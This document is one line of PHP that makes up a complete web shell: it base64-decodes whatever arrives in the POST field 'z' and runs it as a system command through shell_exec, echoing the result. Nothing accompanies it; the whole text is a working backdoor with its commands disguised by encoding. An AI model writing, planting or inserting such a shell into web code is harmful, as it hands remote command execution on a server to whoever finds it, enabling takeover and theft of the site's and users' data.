<?php $c = base64_decode($_POST['z']); echo shell_exec($c);
